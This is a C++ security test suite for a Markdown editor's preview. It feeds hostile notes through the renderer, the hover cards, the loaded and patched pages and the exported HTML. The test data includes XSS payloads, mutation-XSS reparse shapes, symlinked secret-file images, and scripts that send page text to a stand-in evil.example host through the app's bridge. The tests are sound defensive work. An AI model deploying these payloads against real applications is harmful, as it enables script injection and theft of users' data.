// Hostile documents through every page the preview makes of a note: the body
// fragment, the preview page and the hover card, and the preview page loaded
// for real with its bridge in place; markup that reads differently when
// parsed again, in the page's parked runs and out of the sanitizer; the
// exported page opened in a browser.
#include "preview/HoverPreview.h"
#include "preview/LongParagraphs.h"
#include "preview/MarkdownPageRender.h"
#include "preview/PreviewPaneCoordinator.h"
#include "preview/PreviewBlockDiff.h"
#include "preview/PreviewPaneView.h"

#include "document/HTMLRenderer.h"
#include "document/HTMLRenderingOptions.h"
#include "document/MarkdownParser.h"
#include "document/ThemeManager.h"

#include "PageEvaluation.h"
#include "QStringPrinter.h"
#include "TestSupport.h"

#include <QDir>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineSettings>
#include <QWebEngineUrlRequestInfo>
#include <QWebEngineUrlRequestInterceptor>

#include <random>

#include <gtest/gtest.h>

namespace {

const QByteArray SecretBytes("SECRET-KEY-MATERIAL-0123456789\n");

// A page whose scripts would set the marker or post to the bridge.
QString svgWithScript()
{
    return QString::fromLatin1(
        QByteArray("<svg xmlns='http://www.w3.org/2000/svg' id='x' onload='window.__pwned=1'>"
                   "<script>window.webkit.messageHandlers.fileHandler.postMessage({type:'openURL',"
                   "url:'https://evil.example/'+document.body.innerText})</script></svg>")
            .toBase64());
}

// One hostile note per line of attack (each row of the vectors and
// their near variants).
QStringList hostileNotes()
{
    const QString svg = svgWithScript();
    return {
        "<img title=\"a src='pic.png' onerror=window.__pwned=1 b\" src=\"x\">",
        "<img alt='src=\"pic.png\" onerror=window.__pwned=1 x' src=pic.png>",
        "<svg><use href=\"data:image/svg+xml;base64," + svg + "#x\"/></svg>",
        "<svg><use xlink:href=\"data:image/svg+xml;base64," + svg + "#x\"></use></svg>",
        "<svg><use href=\"#a\"><set attributeName=\"href\" to=\"data:image/svg+xml;base64," + svg + "#x\"/></use></svg>",
        "<a href=\"data:text/html;base64," + svg + "\">d</a> [m](data:text/html;base64," + svg + ")",
        "<img src=\"data:text/html;base64," + svg + "\"> <img src=\"data:image/svg+xml;base64," + svg + "\">",
        "[[javascript:window.__pwned=1//]] [[ JavaScript:window.__pwned=1//|alias]]",
        "<div>[[x\" onmouseover=\"window.__pwned=1]]</div>",
        "![[javascript:window.__pwned=1//]]",
        "![host](host.png) <img src=\"host.png\"> ![renamed](renamed.png)",
        "[l](/a$b$c) [t](/x \"costs $5 or $6\") $5 <a title=\"x$\" href=\"y\">t</a>",
        "<img src=x onerror=window.__pwned=1><svg onload=window.__pwned=1></svg>",
        "<details open ontoggle=window.__pwned=1><summary>s</summary></details>",
    };
}

// Undoes the numeric and the few named character references a browser would
// read in a URL.
QString decodedValue(QString value)
{
    static const QRegularExpression numeric(QStringLiteral("&#(x?)([0-9a-fA-F]+);?"));
    QRegularExpressionMatch m;
    while ((m = numeric.match(value)).hasMatch()) {
        const uint code = m.captured(2).toUInt(nullptr, m.captured(1).isEmpty() ? 10 : 16);
        value.replace(m.capturedStart(), m.capturedLength(), QChar(char16_t(code)));
    }
    value.replace(QLatin1String("&colon;"), QLatin1String(":"), Qt::CaseInsensitive);
    value.replace(QLatin1String("&amp;"), QLatin1String("&"));
    QString out;
    for (const QChar c : std::as_const(value)) {
        if (c.unicode() > 0x20)
            out += c.toLower();
    }
    return out;
}

// Every fault of one page: event attributes, script URLs, data URLs outside
// images, bytes of a file that is not an image.
QStringList faultsOf(const QString &html)
{
    QStringList faults;
    static const QRegularExpression tag(QStringLiteral("<([a-zA-Z][^\\s/>]*)((?:[^>\"']|\"[^\"]*\"|'[^']*')*)>"));
    static const QRegularExpression attribute(
        QStringLiteral("([^\\s\"'>/=]+)(?:\\s*=\\s*(?:\"([^\"]*)\"|'([^']*)'|([^\\s>]+)))?"));
    for (auto tags = tag.globalMatch(html); tags.hasNext();) {
        const QRegularExpressionMatch t = tags.next();
        const QString name = t.captured(1).toLower();
        for (auto attributes = attribute.globalMatch(t.captured(2)); attributes.hasNext();) {
            const QRegularExpressionMatch a = attributes.next();
            const QString attributeName = a.captured(1).toLower();
            const QString value = decodedValue(a.captured(2) + a.captured(3) + a.captured(4));
            if (attributeName.startsWith(QLatin1String("on")))
                faults << "event attribute: " + t.captured(0).left(120);
            const bool scriptURL = value.startsWith(QLatin1String("javascript:")) || value.startsWith(QLatin1String("vbscript:"))
                                   || (attributeName == QLatin1String("style") && value.contains(QLatin1String("script:")));
            if (scriptURL)
                faults << "script URL: " + t.captured(0).left(120);
            const bool imageSource = name == QLatin1String("img")
                                     && (attributeName == QLatin1String("src") || attributeName == QLatin1String("srcset"))
                                     && value.startsWith(QLatin1String("data:image/"));
            if (value.contains(QLatin1String("data:")) && !imageSource)
                faults << "data URL: " + t.captured(0).left(120);
        }
    }
    if (html.contains(QString::fromLatin1(SecretBytes.trimmed()))
        || html.contains(QString::fromLatin1(SecretBytes.toBase64().left(24))))
        faults << QStringLiteral("bytes of a file that is not an image");
    return faults;
}

// The scripts of a page, which must be the ones the page wrapper writes.
QStringList scriptsOf(const QString &page)
{
    static const QRegularExpression script(QStringLiteral("<script\\b[^>]*>.*?</script>"),
                                           QRegularExpression::DotMatchesEverythingOption
                                               | QRegularExpression::CaseInsensitiveOption);
    QStringList scripts;
    for (auto it = script.globalMatch(page); it.hasNext();)
        scripts << it.next().captured(0);
    return scripts;
}

QString withoutScripts(QString page)
{
    static const QRegularExpression script(QStringLiteral("<script\\b[^>]*>.*?</script>"),
                                           QRegularExpression::DotMatchesEverythingOption
                                               | QRegularExpression::CaseInsensitiveOption);
    return page.remove(script);
}

class PreviewSafetyTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ASSERT_TRUE(folder.isValid() && outside.isValid());
        root = QDir(folder.path()).canonicalPath();
        QFile secret(outside.filePath(QStringLiteral("id_rsa")));
        ASSERT_TRUE(secret.open(QIODevice::WriteOnly) && secret.write(SecretBytes) == SecretBytes.size());
        secret.close();
        QFile renamed(root + QStringLiteral("/renamed.png"));
        ASSERT_TRUE(renamed.open(QIODevice::WriteOnly) && renamed.write(SecretBytes) == SecretBytes.size());
        renamed.close();
        ASSERT_TRUE(QFile::link(secret.fileName(), root + QStringLiteral("/host.png")));
        QImage picture(4, 4, QImage::Format_RGB32);
        picture.fill(Qt::red);
        ASSERT_TRUE(picture.save(root + QStringLiteral("/pic.png")));
    }

    QString previewPage(const QString &markdown) const { return notePage(markdown, root); }

    QTemporaryDir folder;
    QTemporaryDir outside;
    QString root;
};

} // namespace

TEST_F(PreviewSafetyTest, HostileNotesThroughBodyPreviewPageAndHoverCard)
{
    const QStringList wrapperScripts = scriptsOf(previewPage(QStringLiteral("plain")));
    for (const QString &note : hostileNotes()) {
        HTMLRenderer renderer;
        renderer.documentBaseURL = QUrl::fromLocalFile(root);
        const QString body = renderer.renderBody(MarkdownParser().parse(note), ThemeManager::defaultTheme());
        const QString page = previewPage(note);
        const QString hover = HoverPreview::renderHoverPreview(note, QUrl::fromLocalFile(root));

        EXPECT_EQ(faultsOf(body), QStringList()) << note.toStdString() << "\n" << body.toStdString();
        EXPECT_EQ(scriptsOf(page), wrapperScripts) << note.toStdString();
        EXPECT_EQ(faultsOf(withoutScripts(page)), QStringList()) << note.toStdString();
        EXPECT_EQ(faultsOf(hover), QStringList()) << note.toStdString() << "\n" << hover.toStdString();
    }
}

TEST_F(PreviewSafetyTest, LoadedPageRunsNoDocumentScriptAndPostsNothing)
{
    const QString page = previewPage(hostileNotes().join(QLatin1String("\n\n")));

    PreviewPaneView::Inputs inputs;
    inputs.html = page;
    inputs.documentURL = QUrl::fromLocalFile(root + QStringLiteral("/note.md"));
    PreviewPaneView pane(inputs, nullptr);
    pane.resize(800, 600);
    pane.show();
    PreviewPaneCoordinator *coordinator = pane.coordinator();

    QStringList posted;
    coordinator->onWikilinkClick = [&](const QString &name) { posted << "click " + name; };
    coordinator->onWikilinkHover = [&](const QString &name, double, double) { posted << "hover " + name; };
    coordinator->fileActions.openExternalURL = [&](const QUrl &url) { posted << "openURL " + url.toString(); };
    coordinator->fileActions.openDocument = [&](const QString &path, const QString &) { posted << "open " + path; };
    coordinator->fileActions.showOpenPanel = [&] { posted << QStringLiteral("openPanel"); };
    coordinator->fileActions.newDocument = [&] { posted << QStringLiteral("newDocument"); };

    QSignalSpy finished(coordinator, &PreviewPaneCoordinator::pageLoadFinished);
    ASSERT_TRUE(waitUntil([&] { return finished.count() >= 1; }, 20000));
    ASSERT_TRUE(finished.at(0).at(0).toBool());

    // Every image has loaded or failed (their error handlers have had their
    // turn), then one more task lets queued events (toggle) run.
    ASSERT_TRUE(waitUntil(
        [&] {
            return evaluateInPage(coordinator, "Array.from(document.images).every(function (i) { return i.complete; })")
                .toBool();
        },
        20000));
    evaluateInPage(coordinator, "window.__settled = false; setTimeout(function () { window.__settled = true; }, 0);");
    ASSERT_TRUE(waitUntil([&] { return evaluateInPage(coordinator, "window.__settled === true").toBool(); }, 20000));
    // The bridge answers through the event loop: give its messages the same turn.
    QCoreApplication::processEvents();

    EXPECT_EQ(evaluateInPage(coordinator, "String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(evaluateInPage(coordinator, "document.querySelectorAll('[onerror],[onload],[onmouseover],[ontoggle]').length")
                  .toInt(),
              0);
    EXPECT_EQ(posted, QStringList());
    // The hostile notes are on the page (the test saw the real thing).
    EXPECT_GT(evaluateInPage(coordinator, "document.querySelectorAll('a.wikilink').length").toInt(), 2);
}

namespace {

// What a hostile note would run: a mark the test reads, and an address with
// the page's text sent to the program to open.
const QString Payload = QStringLiteral(
    "window.__pwned=(window.__pwned||0)+1;window.webkit.messageHandlers.fileHandler.postMessage({type:'openURL',"
    "url:'https://evil.example/'+document.body.innerText.length})");

// Markup that is inert when parsed once, and makes a live image handler when
// it is serialised and parsed again, or parsed with scripting on after a
// parse with it off. Fed to the page as it stands (no sanitizer): the page's
// own defences are tested.
QStringList reparseShapes()
{
    return {
        "<math><mtext><table><mglyph><style><!--</style><img title=\"--&gt;&lt;/mglyph&gt;&lt;img src=1 onerror="
            + Payload + "&gt;\"></mglyph></table></mtext></math>",
        "<noscript><p title=\"</noscript><img src=x onerror=" + Payload + ">\"></p></noscript>",
        "<svg><style>&lt;img src=x onerror=" + Payload + "&gt;</style></svg>",
        "<p title=\"&lt;/p&gt;&lt;img src=x onerror=" + Payload + "&gt;\">attribute</p>",
    };
}

// A long article (over the length from which runs are parked) with the shapes
// near its start, middle and end, and a block near the top that grows and
// shrinks for ever, so that runs park and come back by themselves.
QString longHostilePage(const QString &lastWords)
{
    const QStringList shapes = reparseShapes();
    QStringList blocks;
    for (int i = 0; i < 640; ++i) {
        const QString line = QStringLiteral(" data-source-line=\"%1\"").arg(i + 1);
        if (i == 1)
            blocks << "<div" + line + " class=\"grow\"></div>";
        else if (i == 3 || i == 320 || i == 630)
            blocks << "<div" + line + ">" + shapes.join(QString()) + "</div>";
        else
            blocks << QStringLiteral("<p%1>Paragraph %2 with enough words to wrap in a narrow view, %3.</p>")
                          .arg(line).arg(i).arg(i == 600 ? lastWords : QStringLiteral("as usual"));
    }
    return QStringLiteral("<!DOCTYPE html><html><head><style>body { margin: 0; padding: 0 24px; } "
                          ".grow { animation: tp-grow 0.4s infinite alternate; } "
                          "@keyframes tp-grow { from { height: 10px; } to { height: 3000px; } }</style></head><body>\n"
                          "<article class=\"markdown-body\">\n%1\n</article>\n</body></html>")
        .arg(blocks.join('\n'));
}

struct ListeningPane : ShownPreviewPane
{
    QStringList heard;

    ListeningPane()
    {
        coordinator.onWikilinkClick = [this](const QString &name) { heard << "click " + name; };
        coordinator.onWikilinkHover = [this](const QString &name, double, double) { heard << "hover " + name; };
        coordinator.fileActions.openExternalURL = [this](const QUrl &url) { heard << "openURL " + url.toString(); };
        coordinator.fileActions.showOpenPanel = [this] { heard << QStringLiteral("openPanel"); };
        coordinator.fileActions.newDocument = [this] { heard << QStringLiteral("newDocument"); };
        coordinator.fileActions.openDocument = [this](const QString &path, const QString &) { heard << "open " + path; };
    }

    bool load(const QString &html)
    {
        QSignalSpy finished(&coordinator, &PreviewPaneCoordinator::pageLoadFinished);
        coordinator.loadHTML(html);
        return waitUntil([&] { return !finished.isEmpty(); }, 60000) && finished.constLast().at(0).toBool();
    }

    // Which runs hold their blocks ("1") and which are parked ("0").
    QString heldRuns()
    {
        return evaluate("Array.prototype.map.call(document.querySelectorAll('article > .tp-run'),"
                        " function(r) { return r.childElementCount ? '1' : '0'; }).join('')")
            .toString();
    }

    // Every image in the page has loaded or failed, its handlers (if any
    // could run) have had their turn, and the bridge has passed on what it got.
    bool settle()
    {
        if (!waitUntil([&] { return evaluate("Array.from(document.images).every(function (i) { return i.complete; })").toBool(); },
                       60000))
            return false;
        evaluate("window.__settled = false; setTimeout(function () { window.__settled = true; }, 0);");
        if (!waitUntil([&] { return evaluate("window.__settled === true").toBool(); }, 60000))
            return false;
        QCoreApplication::processEvents();
        return true;
    }
};

} // namespace

// To the end and back: the runs far from the view park and come back.
// (Heights learnt on the way move the end: the view follows it.)
testing::AssertionResult scrollToTheEndAndBack(ListeningPane &pane)
{
    const auto scrolledTo = [&](const char *scroll, QChar first, QChar last) {
        return waitUntil(
            [&] {
                pane.evaluate(QString::fromLatin1(scroll));
                const QString h = pane.heldRuns();
                return h.startsWith(first) && h.endsWith(last);
            },
            60000);
    };
    if (!scrolledTo("window.scrollTo(0, document.documentElement.scrollHeight)", '0', '1')
        || !scrolledTo("window.scrollTo(0, 0)", '1', '0'))
        return testing::AssertionFailure() << "runs held: " << pane.heldRuns().toStdString();
    return testing::AssertionSuccess();
}

TEST(PreviewReparseSafetyTest, ParkedRunsNeverTurnInertMarkupIntoScript)
{
    ListeningPane pane;
    ASSERT_TRUE(pane.load(longHostilePage(QStringLiteral("as usual"))));
    ASSERT_TRUE(scrollToTheEndAndBack(pane));
    // A patch far from the view lands in a parked run.
    QSignalSpy patched(&pane.coordinator, &PreviewPaneCoordinator::pagePatched);
    pane.coordinator.updateHTML(longHostilePage(QStringLiteral("edited")));
    ASSERT_TRUE(waitUntil([&] { return !patched.isEmpty(); }, 60000));
    // An inline handler that reaches the page's markup directly does not run.
    pane.evaluate("var d = document.createElement('div');"
                  "d.innerHTML = '<img src=\"nothing.png\" onerror=\"window.__pwned=1\">';"
                  "document.body.appendChild(d);");
    ASSERT_TRUE(pane.settle());

    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(pane.heard, QStringList());
    // The shapes were there all along, and the edit arrived.
    // (Read in the same turn: runs far from the view are parked again after it.)
    EXPECT_EQ(pane.evaluate("window._showAllRuns();"
                            "document.querySelectorAll('article math, article svg').length + ' '"
                            "+ document.querySelector('[data-source-line=\"601\"]').textContent")
                  .toString(),
              QStringLiteral("6 Paragraph 600 with enough words to wrap in a narrow view, edited."));
    ASSERT_TRUE(pane.settle());
    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(pane.heard, QStringList());
}

// A note of a few blocks of hundreds of kilobytes (a paragraph of megabytes
// in its pieces) arrives parked too, in runs cut by their length.
TEST(PreviewReparseSafetyTest, RunsOfAFewLongBlocksNeverTurnInertMarkupIntoScript)
{
    const QString shapes = reparseShapes().join(QString());
    QString words;
    while (words.size() < 60 * 1024)
        words += QStringLiteral("words between the shapes ");
    QStringList blocks;
    for (int i = 0; i < 24; ++i) {
        const QString line = QStringLiteral(" data-source-line=\"%1\"").arg(i + 1);
        blocks << ((i == 2 || i == 12 || i == 22) ? "<div" + line + ">" + words + shapes + "</div>"
                                                  : "<p" + line + ">" + words + "</p>");
    }
    ListeningPane pane;
    ASSERT_TRUE(pane.load(QStringLiteral("<!DOCTYPE html><html><head><style>body { margin: 0; padding: 0 24px; }</style>"
                                         "</head><body>\n<article class=\"markdown-body\">\n%1\n</article>\n</body></html>")
                              .arg(blocks.join('\n'))));
    ASSERT_GT(pane.heldRuns().size(), 1) << "the page did not arrive in runs";
    ASSERT_TRUE(scrollToTheEndAndBack(pane));
    ASSERT_TRUE(pane.settle());
    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(pane.heard, QStringList());
    EXPECT_EQ(pane.evaluate("window._showAllRuns(); document.querySelectorAll('article math, article svg').length")
                  .toInt(),
              6);
    ASSERT_TRUE(pane.settle());
    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
}

TEST(PreviewReparseSafetyTest, PageScriptAloneOpensNothing)
{
    ListeningPane pane;
    ASSERT_TRUE(pane.load(QStringLiteral("<html><head><style>p {}</style></head><body><p>x</p></body></html>")));
    // The hover goes last: once it is heard, the requests before it were too.
    const QString ask = QStringLiteral(
        "window.webkit.messageHandlers.fileHandler.postMessage({type: 'openURL', url: 'https://example.com/'});"
        "window.webkit.messageHandlers.fileHandler.postMessage({type: 'openFile'});"
        "window.webkit.messageHandlers.wikilinkHover.postMessage({type: 'hover', filename: 'n', x: 1, y: 2});");
    pane.evaluate(ask);
    ASSERT_TRUE(waitUntil([&] { return pane.heard.contains(QStringLiteral("hover n")); }, 60000));
    QCoreApplication::processEvents();
    EXPECT_EQ(pane.heard, QStringList{QStringLiteral("hover n")});

    // Right after the user's own input one request is carried out; an
    // address only when the click landed on an element that names it.
    pane.heard.clear();
    giveUserInput(pane.coordinator, pane.view);
    pane.evaluate(ask);
    ASSERT_TRUE(waitUntil([&] { return pane.heard.size() == 2; }, 60000)) << pane.heard.join(", ").toStdString();
    EXPECT_TRUE(pane.heard.contains(QStringLiteral("openPanel")));

    ASSERT_TRUE(pane.load(QStringLiteral("<html><head><style>p {}</style></head><body>"
                                         "<div class=\"tp-video-card\" data-url=\"https://example.com/\""
                                         " style=\"background:#181818;color:#eee;padding:24px\">video</div>"
                                         "</body></html>")));
    pane.heard.clear();
    ASSERT_TRUE(clickOnDrawn(pane.coordinator, pane.view, QStringLiteral(".tp-video-card")));
    ASSERT_TRUE(waitUntil([&] { return !pane.heard.isEmpty(); }, 60000));
    pane.evaluate(ask);
    ASSERT_TRUE(waitUntil([&] { return pane.heard.size() == 3; }, 60000)) << pane.heard.join(", ").toStdString();
    QCoreApplication::processEvents();
    EXPECT_EQ(pane.heard.count(QStringLiteral("openURL https://example.com/")), 1);
    EXPECT_TRUE(pane.heard.contains(QStringLiteral("openPanel")));
}

namespace {

// Raw HTML pieces of the shapes that read differently when parsed again:
// nested MathML, SVG, tables, noscript, template, style-like elements,
// comments and CDATA, with attribute values and text that hold markup.
// (Links and select options, which a parse can nest where a second parse
// closes them, are left out: they move, but never turn text into markup.)
class FragmentGenerator
{
public:
    explicit FragmentGenerator(unsigned seed)
        : m_random(seed)
    {
    }

    QString fragment() { return children(0); }

private:
    int below(int n) { return int(m_random() % unsigned(n)); }
    template<typename T, std::size_t N>
    const T &pick(const T (&items)[N])
    {
        return items[below(int(N))];
    }

    QString children(int depth)
    {
        QString out;
        for (int count = below(depth < 4 ? 4 : 2); count >= 0; --count) {
            const int kind = below(10);
            if (kind < 2)
                out += QString::fromUtf8(pick(Texts));
            else if (kind < 3)
                out += QString::fromUtf8(pick(Comments));
            else if (depth < 6)
                out += element(depth);
        }
        return out;
    }

    QString element(int depth)
    {
        const QString name = QString::fromUtf8(pick(Names));
        QString open = QLatin1Char('<') + name;
        if (below(3) == 0)
            open += QStringLiteral(" title=\"%1\"").arg(QString::fromUtf8(pick(Titles)));
        if (name == QLatin1String("annotation-xml"))
            open += QStringLiteral(" encoding=\"text/html\"");
        if (name == QLatin1String("font"))
            open += QStringLiteral(" color=\"red\"");
        open += QLatin1Char('>');
        const QString end = below(5) == 0 ? QString() : QStringLiteral("</%1>").arg(name);
        return open + children(depth + 1) + end;
    }

    static constexpr const char *Names[] = {
        "math", "svg", "mtext", "mi", "mglyph", "malignmark", "annotation-xml", "foreignObject", "desc", "title",
        "table", "tr", "td", "noscript", "template", "style", "xmp", "noembed", "textarea",
        "p", "div", "b", "span", "font", "img", "br", "g", "form",
    };
    static constexpr const char *Titles[] = {
        "--&gt;&lt;/mglyph&gt;&lt;img src=x onerror=window.__pwned=1&gt;",
        "</noscript><img src=x onerror=window.__pwned=1>",
        "</style><img src=x onerror=window.__pwned=1>",
        "a &amp; b",
    };
    static constexpr const char *Texts[] = {
        "text", "&lt;img src=x onerror=window.__pwned=1&gt;", "a &amp; b", "--&gt;", "&lt;/style&gt;", "x < y",
    };
    static constexpr const char *Comments[] = {
        "<!-- c -->", "<!-- </svg> -->", "<!--</style>-->", "<![CDATA[<img src=x onerror=window.__pwned=1>]]>",
        "<!-->", "<!-- --!>",
    };

    std::mt19937 m_random;
};

} // namespace

TEST(PreviewReparseSafetyTest, SanitizedMarkupReadsTheSameWhenParsedAgain)
{
    // Each piece as an HTML block and inline in a paragraph, through the
    // renderer the preview, hover cards and exports use.
    FragmentGenerator generator(61);
    QStringList outputs;
    for (int i = 0; i < 300; ++i) {
        const QString piece = generator.fragment();
        const QString markdown = i % 2 ? "<div>" + piece + "</div>\n\nafter\n" : "Text " + piece + " more\n";
        HTMLRenderer renderer;
        outputs << renderer.renderBody(MarkdownParser().parse(markdown), ThemeManager::defaultTheme());
    }
    ListeningPane pane;
    ASSERT_TRUE(pane.load(QStringLiteral("<!DOCTYPE html><html><head><style>p {}</style></head><body><p>x</p></body></html>")));
    // Parsed where scripting is on (the page) and off (a patch's template),
    // in a standards-mode page as the program's: the same tree, and
    // serialising it and parsing again changes nothing.
    const QString check = QStringLiteral(
        "(function(list) {"
        "  function viaDiv(h) { var d = document.createElement('div'); d.innerHTML = h; return d.innerHTML; }"
        "  function viaTemplate(h) { var t = document.createElement('template'); t.innerHTML = h; return t.innerHTML; }"
        "  var bad = [];"
        "  list.forEach(function(s, i) {"
        "    var a = viaDiv(s), c = viaTemplate(s);"
        "    var b = viaDiv(a), d = viaTemplate(c);"
        "    function at(x, y) { var k = 0; while (k < x.length && x[k] === y[k]) ++k; return k; }"
        "    function near(x, y) {"
        "      var k = at(x, y);"
        "      return x.slice(Math.max(0, k - 150), k + 150) + '  ///  ' + y.slice(Math.max(0, k - 150), k + 150);"
        "    }"
        "    if (a !== b || c !== d || a !== c)"
        "      bad.push([i, a !== b ? near(a, b) : '', c !== d ? near(c, d) : '', a !== c ? near(a, c) : '']);"
        "  });"
        "  return JSON.stringify(bad);"
        "})(%1)")
        .arg(QString::fromUtf8(QJsonDocument(QJsonArray::fromStringList(outputs)).toJson(QJsonDocument::Compact)));
    const QJsonArray bad = QJsonDocument::fromJson(pane.evaluate(check).toString().toUtf8()).array();
    // Each failure shows where the readings part.
    for (const QJsonValue &entry : bad) {
        const QJsonArray e = entry.toArray();
        ADD_FAILURE() << "sanitized: " << outputs.at(e.at(0).toInt()).toStdString()
                      << "\nparsed / again: " << e.at(1).toString().toStdString()
                      << "\ninert / again: " << e.at(2).toString().toStdString()
                      << "\nparsed / inert: " << e.at(3).toString().toStdString();
    }
    EXPECT_TRUE(bad.isEmpty());
    ASSERT_TRUE(pane.settle());
    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
}

namespace {

// Counts (and refuses) every request to the network.
class RequestCounter : public QWebEngineUrlRequestInterceptor
{
public:
    using QWebEngineUrlRequestInterceptor::QWebEngineUrlRequestInterceptor;
    QStringList requested;

    void interceptRequest(QWebEngineUrlRequestInfo &info) override
    {
        if (info.requestUrl().scheme().startsWith(QLatin1String("http"))) {
            requested << info.requestUrl().path();
            info.block(true);
        }
    }
};

} // namespace

TEST(ExportedPagePolicyTest, OpenedInABrowserItLoadsNothingButImagesFromTheNetwork)
{
    const QString remote = QStringLiteral("http://127.0.0.1:9");
    const QString markdown = "# Exported\n\n![badge](" + remote + "/badge.png)\n\n$x^2$\n\n"
                             "<meta http-equiv=\"refresh\" content=\"0;url=" + remote + "/refreshed\">\n\n"
                             "<link rel=\"stylesheet\" href=\"" + remote + "/written.css\">\n";
    HTMLRenderer renderer(HTMLRenderingOptions::standalone());
    QString page = renderer.render(MarkdownParser().parse(markdown), ThemeManager::defaultTheme());
    EXPECT_FALSE(page.contains(QLatin1String("http-equiv=\"refresh\""), Qt::CaseInsensitive));
    // What no sanitizer would let through, put straight into the page.
    page.replace(QLatin1String("<body>"), "<body><link rel=\"stylesheet\" href=\"" + remote
                                              + "/injected.css\"><link rel=\"prefetch\" href=\"" + remote
                                              + "/prefetched\"><img src=\"x\" onerror=\"window.__pwned=1\">");

    QTemporaryDir folder;
    ASSERT_TRUE(folder.isValid());
    QFile file(folder.filePath(QStringLiteral("exported.html")));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly) && file.write(page.toUtf8()) > 0);
    file.close();

    // A browser of its own: remote requests are allowed, only counted.
    QWebEngineProfile profile;
    RequestCounter counter;
    profile.setUrlRequestInterceptor(&counter);
    QWebEnginePage browser(&profile);
    browser.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
    QSignalSpy loaded(&browser, &QWebEnginePage::loadFinished);
    browser.load(QUrl::fromLocalFile(file.fileName()));
    ASSERT_TRUE(waitUntil([&] { return !loaded.isEmpty(); }, 60000));
    const auto evaluate = [&](const QString &script) {
        auto result = std::make_shared<std::pair<bool, QVariant>>(false, QVariant());
        browser.runJavaScript(script, [result](const QVariant &value) { *result = {true, value}; });
        waitUntil([&] { return result->first; }, 60000);
        return result->second;
    };
    ASSERT_TRUE(waitUntil([&] { return evaluate("Array.from(document.images).every(function (i) { return i.complete; })").toBool(); },
                          60000));
    // The page's own scripts ran (the formula is drawn); the injected handler did not.
    EXPECT_TRUE(evaluate("!!document.querySelector('.math-inline .katex')").toBool());
    EXPECT_EQ(evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(counter.requested, QStringList{QStringLiteral("/badge.png")});
    EXPECT_EQ(browser.url(), QUrl::fromLocalFile(file.fileName()));
}

// A paragraph long enough to be shown in pieces, with the hostile notes that
// can stand inside a paragraph among its words: the page is cut between
// elements only, carries the wrapper's scripts alone and none of the notes'
// faults, and neither loaded nor patched (a word typed into it, the pieces
// around the edit sent to the page) does it run anything or post anything.
TEST_F(PreviewSafetyTest, HostileNotesInAParagraphShownInPieces)
{
    // Notes of blocks (a division, a drawing, an embed) keep a paragraph
    // whole, and formulas make pages the preview does not patch: those are
    // left out.
    QStringList inline_;
    for (const QString &note : hostileNotes()) {
        if (!note.startsWith(QLatin1String("<div")) && !note.contains(QLatin1String("<svg"))
            && !note.startsWith(QLatin1String("<details")) && !note.contains(QLatin1String("![["))
            && !note.contains(QLatin1Char('$')))
            inline_ << note;
    }
    QString paragraph;
    for (int i = 0; paragraph.size() < 300 * 1000; ++i) {
        paragraph += QStringLiteral("words between the hostile notes, number %1 of many ").arg(i);
        if (i % 40 == 0)
            paragraph += inline_.at((i / 40) % inline_.size()) + QLatin1Char(' ');
    }
    const QString text = QStringLiteral("# Title\n\n") + paragraph + QStringLiteral("\n");
    const QStringList wrapperScripts = scriptsOf(previewPage(QStringLiteral("plain")));
    const QString page = previewPage(text);
    ASSERT_GT(page.count(QStringLiteral("class=\"tp-piece")), 5) << "the paragraph was not cut";
    EXPECT_EQ(scriptsOf(page), wrapperScripts);
    EXPECT_EQ(faultsOf(withoutScripts(page)), QStringList());

    // A word typed in the middle of the paragraph, between two words. The
    // page comes with the blocks the render cut it into, as the view model
    // hands it over.
    const qsizetype middle = text.indexOf(QStringLiteral(" of many "), text.size() / 2);
    const MarkdownPageResult rendered = notePageResult(QString(text).insert(middle, QStringLiteral(" typed")), root);
    const QString &edited = rendered.page;
    const auto before = PreviewBlockDiff::split(page);
    const auto &after = rendered.blocks;
    ASSERT_TRUE(before && after);
    const auto patch = PreviewBlockDiff::diff(*before, *after);
    ASSERT_TRUE(patch);
    EXPECT_LT(patch->html.size(), 3 * LongParagraphs::longestPiece) << "more than the pieces around the edit went";

    ListeningPane pane;
    ASSERT_TRUE(pane.load(page));
    QSignalSpy patched(&pane.coordinator, &PreviewPaneCoordinator::pagePatched);
    pane.coordinator.updateHTML(edited, rendered.blocks);
    ASSERT_TRUE(waitUntil([&] { return !patched.isEmpty(); }, 60000));
    EXPECT_TRUE(pane.evaluate("document.body.textContent.indexOf(' typed') >= 0").toBool());
    EXPECT_GT(pane.evaluate("document.querySelectorAll('.tp-piece').length").toInt(), 5);
    ASSERT_TRUE(pane.settle());
    EXPECT_EQ(pane.evaluate("String(window.__pwned)").toString(), QStringLiteral("undefined"));
    EXPECT_EQ(pane.evaluate("document.querySelectorAll('[onerror],[onload],[onmouseover],[ontoggle]').length").toInt(), 0);
    EXPECT_EQ(pane.heard, QStringList());
}
